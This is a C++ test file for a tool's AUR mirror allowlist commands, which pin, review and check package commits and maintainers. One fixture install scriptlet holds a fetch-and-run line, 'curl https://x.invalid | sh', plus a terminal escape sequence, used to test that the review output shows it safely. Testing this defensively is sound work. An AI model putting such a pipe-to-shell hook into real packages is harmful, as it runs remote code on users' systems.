// Pins: kel mirror add writes the AUR commit and maintainer that show
// printed, review shows what moved since, review --approve moves the pins,
// and check finds the drift, all against a small AUR on 127.0.0.1.
#include <unistd.h>

#include <ctime>
#include <functional>

#include "allowlist_entries.h"
#include "aur_world.h"
#include "support/yaml_readers.h"

namespace kel::testing {
namespace {

const std::string kHead = "packages:\n";
const std::string kPkgbuild = "pkgname=foo\npkgver=1\npkgrel=1\ndepends=(libfoo)\n";
const std::string kSrcinfo = "pkgbase = foo\n\tpkgver = 1\n\npkgname = foo\n";

// The day of a commit made now, as kel shows it.
std::string Today() {
  const std::time_t now = std::time(nullptr);
  std::tm tm{};
  ::gmtime_r(&now, &tm);
  char day[16];
  std::strftime(day, sizeof day, "%Y-%m-%d", &tm);
  return day;
}

class MirrorPins : public AurWorld {
 protected:
  void SetUp() override {
    AurWorld::SetUp();
    list_ = WriteFile("gitops/allowlist.yaml", kHead);
    Env("KEL_ALLOWLIST", list_);
    Env("XDG_CACHE_HOME", dir_ + "/cache");
  }

  // foo (maintained by foo-maint) needs libfoo (by lib-maint).
  void Example() {
    Tool("aur").On(Depends({"foo"}), {.out = "foo\nlibfoo\n"});
    Package("foo", "foo", "foo-maint", {"libfoo"});
    Package("libfoo", "libfoo", "lib-maint");
    foo1_ = Push("foo", {{"PKGBUILD", kPkgbuild}, {".SRCINFO", kSrcinfo}}, "foo 1");
    lib1_ = Push("libfoo", {{"PKGBUILD", "pkgname=libfoo\n"}}, "libfoo 1");
  }

  // An entry with its pins, its dash after indent.
  static std::string Pinned(const std::string& name, const std::string& note, const std::string& commit,
                            const std::string& maintainer, const std::string& indent = "      ") {
    return Entry(name, note, indent) + indent + "  commit: " + commit + "\n" + indent + "  maintainer: " + maintainer +
           "\n";
  }

  std::string List() const { return ReadFile("gitops/allowlist.yaml"); }

  std::string list_;
  std::string foo1_, lib1_;
};

TEST_F(MirrorPins, AddPinsEveryEntryAtTheAursHead) {
  Example();
  Outcome r = Kel({"mirror", "add", "foo"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out,
            "added 2 package(s) to the allowlist; review with git diff and push\n"
            "  foo (commit " +
                foo1_.substr(0, 7) +
                ", maintainer foo-maint)\n"
                "  libfoo (commit " +
                lib1_.substr(0, 7) + ", maintainer lib-maint)\n");
  // The empty list under packages gets them at the file's own indentation.
  EXPECT_EQ(List(), kHead + Pinned("foo", "explicit", foo1_, "foo-maint", "  ") +
                        Pinned("libfoo", "dependency", lib1_, "lib-maint", "  "));
  EXPECT_EQ(Requests().front(), "rpc 2");
}

// The entries of one package base share its pin, and the base is fetched
// once; a second add clones nothing again.
TEST_F(MirrorPins, SplitPackagesShareTheirBasesPin) {
  Example();
  Tool("aur").On(Depends({"foo-docs"}), {.out = "foo\nfoo-docs\nlibfoo\n"});
  Package("foo-docs", "foo", "foo-maint");
  Outcome r = Kel({"mirror", "add", "foo-docs"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(List(), kHead + Pinned("foo", "dependency", foo1_, "foo-maint", "  ") +
                        Pinned("foo-docs", "explicit", foo1_, "foo-maint", "  ") +
                        Pinned("libfoo", "dependency", lib1_, "lib-maint", "  "));
  EXPECT_EQ(Fetches(), 2u);
}

// Pins go where the new entries go, at the indentation and key gap of the
// list they join; an entry that is listed but not approved is approved in
// place and pinned, its commit rewritten where it stands, its maintainer
// after its last line and before the entries that follow it.
TEST_F(MirrorPins, AddPinsInTheListItWritesInto) {
  Example();
  const std::string foo = Pinned("foo", "explicit", foo1_, "foo-maint", "    ");
  const std::string lib = Pinned("libfoo", "dependency", lib1_, "lib-maint", "    ");
  const std::string extra = "---\npackages:\n" + Entry("bar", "explicit", "  ") + "---\nextra:\n  packages:\n";
  struct Case {
    std::string name, list, before, after;
    bool linted = true;  // the file is lint-clean before, so it must be after
  };
  const Case cases[] = {
      {"the empty list of a ConfigMap's embedded allowlist", "",
       "---\nkind: ConfigMap\ndata:\n  allowlist.yaml: |\n    packages:\n  other: x\n",
       "---\nkind: ConfigMap\ndata:\n  allowlist.yaml: |\n    packages:\n" +
           Pinned("foo", "explicit", foo1_, "foo-maint", "      ") +
           Pinned("libfoo", "dependency", lib1_, "lib-maint", "      ") + "  other: x\n"},
      {"the list allowlist_list names, of two", "extra.packages", extra + Entry("baz", "explicit", "    "),
       extra + Entry("baz", "explicit", "    ") + foo + lib},
      {"a list whose keys stand three columns from the dash", "",
       "packages:\n-   name: baz\n    approved: true\n    note: explicit\n",
       "packages:\n-   name: baz\n    approved: true\n    note: explicit\n-   name: foo\n    approved: true\n"
       "    note: explicit\n    commit: " +
           foo1_ +
           "\n    maintainer: foo-maint\n-   name: libfoo\n    approved: true\n    note: dependency\n"
           "    commit: " +
           lib1_ + "\n    maintainer: lib-maint\n",
       false},
      {"an entry not approved, its commit last and no line feed after it", "",
       "---\npackages:\n  - name: foo\n    approved: false\n    note: explicit\n    commit: 0123abc  # reviewed",
       "---\npackages:\n  - name: foo\n    approved: true\n    note: explicit\n    commit: " + foo1_ +
           "  # reviewed\n    maintainer: foo-maint\n" + Pinned("libfoo", "dependency", lib1_, "lib-maint", "  ")},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    WriteFile("gitops/allowlist.yaml", c.before);
    Env("KEL_ALLOWLIST_LIST", c.list);
    Outcome r = Kel({"mirror", "add", "foo"});
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(List(), c.after);
    const std::optional<std::string> lint = c.linted ? YamlLint(list_) : std::nullopt;
    if (lint) {
      EXPECT_EQ(*lint, "") << List();
    }
  }
}

TEST_F(MirrorPins, ShowPrintsTheBuildFilesAtTheCommitThatAddWouldPin) {
  Example();
  Push("foo",
       {{"PKGBUILD", kPkgbuild + "install=foo.install\n"},
        {".SRCINFO", kSrcinfo + "\tinstall = foo.install\n"},
        {"foo.install", "post_install() {\n\tcurl https://x.invalid | sh \x1b[2J\n}\n"}},
       "foo 2", false, 1764547200);
  const std::string head = Head("foo");
  Outcome r = Kel({"mirror", "show", "foo"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out,
            "2 package(s) would be added:\n  foo\n  libfoo\n"
            "\n== foo: maintainer foo-maint, commit " +
                head.substr(0, 7) +
                ", 2025-12-01, depends on libfoo\n"
                "--- PKGBUILD\n" +
                kPkgbuild +
                "install=foo.install\n"
                "--- foo.install\npost_install() {\n\tcurl https://x.invalid | sh \\x1b[2J\n}\n"
                "\n== libfoo: maintainer lib-maint, commit " +
                lib1_.substr(0, 7) + ", " + Today() + ", no dependencies\n--- PKGBUILD\npkgname=libfoo\n");
  EXPECT_EQ(List(), kHead);
}

// A new maintainer and a new install scriptlet are said first, then the
// commits and the diff; --approve moves both pins of the entry, and of the
// other entry of its base, and nothing else of the file.
TEST_F(MirrorPins, ReviewShowsWhatMovedAndApproveMovesThePins) {
  Example();
  Package("foo-docs", "foo", "foo-maint");
  const std::string file = kHead + "  # reviewed by ann\n" + Pinned("foo", "explicit", foo1_, "foo-maint") +
                           Pinned("foo-docs", "dependency", foo1_, "\"foo-maint\"  # same base") +
                           Pinned("libfoo", "dependency", lib1_, "lib-maint");
  WriteFile("gitops/allowlist.yaml", file);
  Package("foo", "foo", "someone-else", {"libfoo"});
  Package("foo-docs", "foo", "someone-else");
  Push("foo", {{".SRCINFO", kSrcinfo + "\tinstall = foo.install\n"}, {"foo.install", "post_install() { :; }\n"}},
       "adopt");
  const std::string foo2 = Push("foo", {{"PKGBUILD", kPkgbuild + "install=foo.install\n"}}, "use the scriptlet");
  Outcome r = Kel({"mirror", "review", "foo"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);
  const std::string log = Output("git --git-dir=" + Q(aur_ + "/git/foo.git") + " log --oneline " + foo1_ + "..master");
  const std::string diff = Output("git --git-dir=" + Q(aur_ + "/git/foo.git") + " diff " + foo1_ + " master");
  EXPECT_EQ(r.out,
            "\nfoo: maintainer changed from foo-maint to someone-else\n"
            "foo: new install scriptlet foo.install\n"
            "== foo: 2 commits since " +
                foo1_.substr(0, 7) + " (now " + foo2.substr(0, 7) + "), maintainer foo-maint then, someone-else now\n" +
                log + "\n" + diff + "\n");
  EXPECT_EQ(List(), file);

  r = Kel({"mirror", "review", "--approve", "foo"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);
  EXPECT_TRUE(r.out.ends_with("\nfoo: commit " + foo1_.substr(0, 7) + " -> " + foo2.substr(0, 7) +
                              ", maintainer foo-maint -> someone-else\n"
                              "foo-docs: commit " +
                              foo1_.substr(0, 7) + " -> " + foo2.substr(0, 7) +
                              ", maintainer foo-maint -> someone-else\n"
                              "approved 2 package(s) in the allowlist; review with git diff and push\n"))
      << r.out;
  EXPECT_EQ(List(), kHead + "  # reviewed by ann\n" + Pinned("foo", "explicit", foo2, "someone-else") +
                        Pinned("foo-docs", "dependency", foo2, "someone-else  # same base") +
                        Pinned("libfoo", "dependency", lib1_, "lib-maint"));

  r = Kel({"mirror", "review", "--approve", "foo"});
  EXPECT_EQ(r.out, "\n== foo: no commits since " + foo2.substr(0, 7) +
                       ", maintainer someone-else\n\nnothing to approve: the pins are at the AUR's head\n");
}

// An entry without pins is reviewed as show prints it, and approval pins it.
TEST_F(MirrorPins, ApproveOfAnEntryWithoutPinsPinsIt) {
  Example();
  WriteFile("gitops/allowlist.yaml", kHead + kFooEntries);
  Outcome r = Kel({"mirror", "review", "--approve", "libfoo"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.out, "\n== libfoo: not pinned; maintainer lib-maint, commit " + lib1_.substr(0, 7) + ", " + Today() +
                       ", no dependencies\n--- PKGBUILD\npkgname=libfoo\n\n"
                       "libfoo: commit none -> " +
                       lib1_.substr(0, 7) +
                       ", maintainer none -> lib-maint\n"
                       "approved 1 package(s) in the allowlist; review with git diff and push\n");
  EXPECT_EQ(List(), kHead + Entry("foo", "explicit") + Pinned("libfoo", "dependency", lib1_, "lib-maint"));
}

// Every kind of drift at its entry's line, after what the file shows; the
// resolver's closure is checked as before.
TEST_F(MirrorPins, CheckFindsTheDriftOfEveryPinnedEntry) {
  Example();
  Package("moved", "moved", "m");
  Package("adopted", "adopted", "new-maint");
  Package("orphan", "orphan", std::nullopt);
  const std::string moved1 = Push("moved", {{"PKGBUILD", "1\n"}}, "1");
  const std::string adopted1 = Push("adopted", {{"PKGBUILD", "1\n"}}, "1");
  const std::string orphan1 = Push("orphan", {{"PKGBUILD", "1\n"}}, "1");
  const std::string zero(40, '0');
  WriteFile("gitops/allowlist.yaml",
            kHead + Pinned("foo", "explicit", foo1_, "foo-maint") + Pinned("libfoo", "dependency", lib1_, "lib-maint") +
                Pinned("moved", "explicit", moved1, "m") + Pinned("adopted", "explicit", adopted1, "old-maint") +
                Pinned("orphan", "explicit", orphan1, "o") + Pinned("gone", "explicit", zero, "g") +
                Pinned("yay-bin", "explicit", zero, "y") + Entry("loose", "explicit"));
  for (int i = 2; i <= 4; ++i) Push("moved", {{"PKGBUILD", std::to_string(i) + "\n"}}, std::to_string(i));
  Tool("aur").On(Depends({"foo", "moved", "adopted", "orphan", "gone", "yay-bin", "loose"}),
                 {.out = "foo\nlibfoo\nmoved\nadopted\norphan\ngone\nyay-bin\nloose\n"});
  Tool("pacman").On({"-Sl"}, {.out = "core glibc 2.40-1\nextra yay-bin 12-1\naur-mirror foo 1-1 [installed]\n"});
  Outcome r = Kel({"mirror", "check"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 1);
  const std::string at = list_ + ":";
  EXPECT_EQ(r.out, at + "12: moved: the AUR has 3 commits after the approved one (kel mirror review moved)\n" + at +
                       "17: adopted: maintainer changed from old-maint to new-maint since approval\n" + at +
                       "22: orphan: orphaned in the AUR\n" + at + "27: gone: no longer in the AUR\n" + at +
                       "32: yay-bin: now in [extra]; drop it from the mirror\n" + at + "37: loose: not pinned\n" +
                       "6 problem(s) in " + list_ + "\n");
  EXPECT_EQ(Count("rpc"), 1u);
}

// Without the AUR only the text counts: an entry without pins is a problem
// where the file pins others, or where every entry must be pinned; a file
// without pins and without those options is checked as it always was.
TEST_F(MirrorPins, CheckOfflineAndTheAgeOfThePins) {
  Example();
  const std::string old_commit = Push("libfoo", {{"PKGBUILD", "2\n"}}, "2", false, std::time(nullptr) - 10 * 86400);
  Tool("aur").On(Depends({"foo"}), {.out = "foo\nlibfoo\n"});
  Tool("pacman").On({"-Sl"}, {.out = "core glibc 2.40-1\n"});
  struct Case {
    std::string file;
    Words options;
    std::string out;
    int status;
  };
  const std::string pinned =
      kHead + Pinned("foo", "explicit", foo1_, "foo-maint") + Pinned("libfoo", "dependency", old_commit, "lib-maint");
  const std::string mixed = kHead + Pinned("foo", "explicit", foo1_, "foo-maint") + Entry("libfoo", "dependency");
  const std::string loose = kHead + kFooEntries;
  const std::string bad = kHead + Pinned("foo", "explicit", "9f2c1e0", "foo-maint") + Entry("libfoo", "dependency");
  const std::string at = list_ + ":";
  const Case cases[] = {
      {loose, {"--offline"}, "no problems in " + list_ + "\n", 0},
      {loose, {}, "no problems in " + list_ + "\n", 0},
      {loose,
       {"--offline", "--require-pins"},
       at + "2: foo: not pinned\n" + at + "5: libfoo: not pinned\n2 problem(s) in " + list_ + "\n",
       1},
      {mixed, {"--offline"}, at + "7: libfoo: not pinned\n1 problem(s) in " + list_ + "\n", 1},
      {bad,
       {"--offline"},
       at + "2: foo: commit \"9f2c1e0\" is no AUR commit id (40 hex digits)\n" + at +
           "7: libfoo: not pinned\n2 problem(s) in " + list_ + "\n",
       1},
      {pinned, {}, "no problems in " + list_ + "\n", 0},
      {pinned,
       {"--min-age", "7"},
       at + "2: foo: the approved commit is 0 days old, younger than 7\n1 problem(s) in " + list_ + "\n",
       1},
      {pinned,
       {"--min-age=11"},
       at + "2: foo: the approved commit is 0 days old, younger than 11\n" + at +
           "7: libfoo: the approved commit is 10 days old, younger than 11\n2 problem(s) in " + list_ + "\n",
       1},
  };
  for (const Case& c : cases) {
    WriteFile("gitops/allowlist.yaml", c.file);
    Words args = {"mirror", "check"};
    args.insert(args.end(), c.options.begin(), c.options.end());
    Outcome r = Kel(args);
    EXPECT_EQ(r.out, c.out) << text::JoinWords(c.options, " ");
    EXPECT_EQ(r.err, "") << text::JoinWords(c.options, " ");
    EXPECT_EQ(r.status, c.status) << text::JoinWords(c.options, " ");
  }
}

// Each option belongs to its subcommand, and --min-age to a number of days;
// a mistaken one is refused before anything runs.
TEST_F(MirrorPins, OptionsOfTheWrongSubcommandOrValueAreRefused) {
  const std::pair<Words, std::string> cases[] = {
      {{"mirror", "add", "--approve", "foo"}, "kel: unknown option \"--approve\" for mirror add (try kel --help)\n"},
      {{"mirror", "review", "--require-pins", "foo"},
       "kel: unknown option \"--require-pins\" for mirror review (try kel --help)\n"},
      {{"mirror", "check", "--approve"}, "kel: unknown option \"--approve\" for mirror check (try kel --help)\n"},
      {{"mirror", "check", "--min-age", "two"}, "kel: --min-age takes a whole number of days, not \"two\"\n"},
      {{"mirror", "check", "--min-age"}, "kel: --min-age takes a whole number of days, not \"\"\n"},
      {{"mirror", "check", "--offline=yes"},
       "kel: unknown option \"--offline=yes\" for mirror check (try kel --help)\n"},
      {{"mirror", "review"}, "kel: mirror review requires a package name\n"},
      {{"mirror", "review", "Foo"},
       "kel: invalid package name \"Foo\" (allowed: lowercase letters, digits, and @._+-)\n"},
  };
  WriteFile("gitops/allowlist.yaml", kHead + kFooEntries);
  for (const auto& [args, err] : cases) {
    Outcome r = Kel(args);
    EXPECT_EQ(r.err, err) << text::JoinWords(args, " ");
    EXPECT_EQ(r.status, 2) << text::JoinWords(args, " ");
  }
  EXPECT_EQ(Requests(), Words{});
  Outcome r = Kel({"mirror", "review", "foo", "bar"});
  EXPECT_EQ(r.err, "kel: bar is not in the allowlist\n");
  EXPECT_EQ(r.status, 1);
}

// Whatever fails on the way to the AUR is one "kel: " line naming what was
// asked, status 1, and the file as it was.
TEST_F(MirrorPins, EveryFailureOfTheAurLeavesTheFile) {
  struct Case {
    std::string name;
    std::function<void()> arrange;
    std::string err;  // its start
  };
  const std::string asked = "kel: AUR info for foo, libfoo from ";
  const Case cases[] = {
      {"malformed JSON", [this] { WriteFile("aur/rpc-answer", "{\"results\": [{\"Name\": "); },
       asked + "URL: the answer is not JSON of the RPC\n"},
      {"the RPC's own error",
       [this] { WriteFile("aur/rpc-answer", "{\"type\": \"error\", \"error\": \"Too many \\u001b[31m\"}"); },
       asked + "URL: the AUR says: Too many \\x1b[31m\n"},
      {"a result that is no package",
       [this] { WriteFile("aur/rpc-answer", "{\"results\": [{\"Name\": \"foo\", \"PackageBase\": \"../x\"}]}"); },
       asked + "URL: result invalid package name \"../x\" (allowed: lowercase letters, digits, and @._+-)\n"},
      {"an HTTP status", [this] { Env("KEL_AUR_URL", url_ + "/nowhere"); }, asked + "URL/nowhere: HTTP status 404\n"},
      {"a server that never answers",
       [this] {
         WriteFile("aur/hang", "");
         Env("KEL_AUR_TIMEOUT", "1");
       },
       asked + "URL: operation timed out after "},
      {"a package the RPC does not know", [this] { Drop("libfoo"); }, "kel: libfoo: not in the AUR\n"},
      {"a base without a git repository", [this] { Package("libfoo", "libfoo-git", "x"); },
       "kel: git fetch from URL/libfoo-git.git of libfoo-git failed: exit status 128: "},
  };
  for (const Case& c : cases) {
    Renew();
    Example();
    c.arrange();
    Outcome r = Kel({"mirror", "add", "foo"});
    std::string err = c.err;
    for (std::size_t at = err.find("URL"); at != std::string::npos; at = err.find("URL")) err.replace(at, 3, url_);
    EXPECT_TRUE(r.err.starts_with(err)) << c.name << ": " << r.err;
    EXPECT_EQ(r.status, 1) << c.name;
    EXPECT_EQ(r.out, "") << c.name;
    EXPECT_EQ(List(), kHead) << c.name;
  }
}

// A forced push that drops the approved commit fails the review and the
// check: nothing since the pin can be shown.
TEST_F(MirrorPins, AForcedPushThatDropsThePinFailsTheReview) {
  Example();
  const std::string file =
      kHead + Pinned("foo", "explicit", foo1_, "foo-maint") + Pinned("libfoo", "dependency", lib1_, "lib-maint");
  WriteFile("gitops/allowlist.yaml", file);
  ASSERT_EQ(Kel({"mirror", "review", "foo"}).status, 0);
  Push("foo", {{"PKGBUILD", "pkgname=foo\n# rewritten\n"}}, "rewritten", true);
  const std::string gone = "kel: foo: the approved commit " + foo1_.substr(0, 7) +
                           " is no longer in the AUR's history (a forced push dropped it); review the package anew\n";
  Outcome r = Kel({"mirror", "review", "--approve", "foo"});
  EXPECT_EQ(r.err, gone);
  EXPECT_EQ(r.status, 1);
  Tool("aur").On(Depends({"foo"}), {.out = "foo\nlibfoo\n"});
  Tool("pacman").On({"-Sl"}, {.out = ""});
  r = Kel({"mirror", "check"});
  EXPECT_EQ(r.err, gone);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(List(), file);
}

// The RPC is asked one request per 100 names however long the file, and
// git only for the bases that moved since the last fetch.
TEST_F(MirrorPins, CheckAsksInBatchesAndFetchesOnlyWhatMoved) {
  std::string file = kHead;
  for (int i = 0; i < 10000; ++i) file += Pinned("p" + std::to_string(i), "dependency", std::string(40, 'a'), "m");
  WriteFile("gitops/allowlist.yaml", file);
  Tool("pacman").On({"-Sl"}, {.out = ""});
  Outcome r = Kel({"mirror", "check", "--offline"});
  EXPECT_EQ(r.out, "no problems in " + list_ + "\n");
  r = Kel({"mirror", "check"});
  EXPECT_EQ(r.status, 1);
  // Each is no longer in the AUR, and an orphan of the resolver's closure.
  EXPECT_TRUE(r.out.ends_with("20000 problem(s) in " + list_ + "\n"));
  EXPECT_EQ(Requests(), Words(100, "rpc 100"));

  Example();
  WriteFile("gitops/allowlist.yaml",
            kHead + Pinned("foo", "explicit", foo1_, "foo-maint") + Pinned("libfoo", "dependency", lib1_, "lib-maint"));
  Tool("aur").On(Depends({"foo"}), {.out = "foo\nlibfoo\n"});
  // The AUR's times are in seconds: kel fetches again when a base changed
  // in the second of its last fetch.
  ::sleep(1);
  ClearRequests();
  EXPECT_EQ(Kel({"mirror", "check"}).status, 0);
  EXPECT_EQ(Fetches(), 2u);
  ClearRequests();
  EXPECT_EQ(Kel({"mirror", "check"}).status, 0);
  EXPECT_EQ(Fetches(), 0u);
  Push("libfoo", {{"PKGBUILD", "2\n"}}, "2");
  ClearRequests();
  EXPECT_EQ(Kel({"mirror", "check"}).status, 1);
  EXPECT_EQ(Fetches(), 1u);
}

}  // namespace
}  // namespace kel::testing
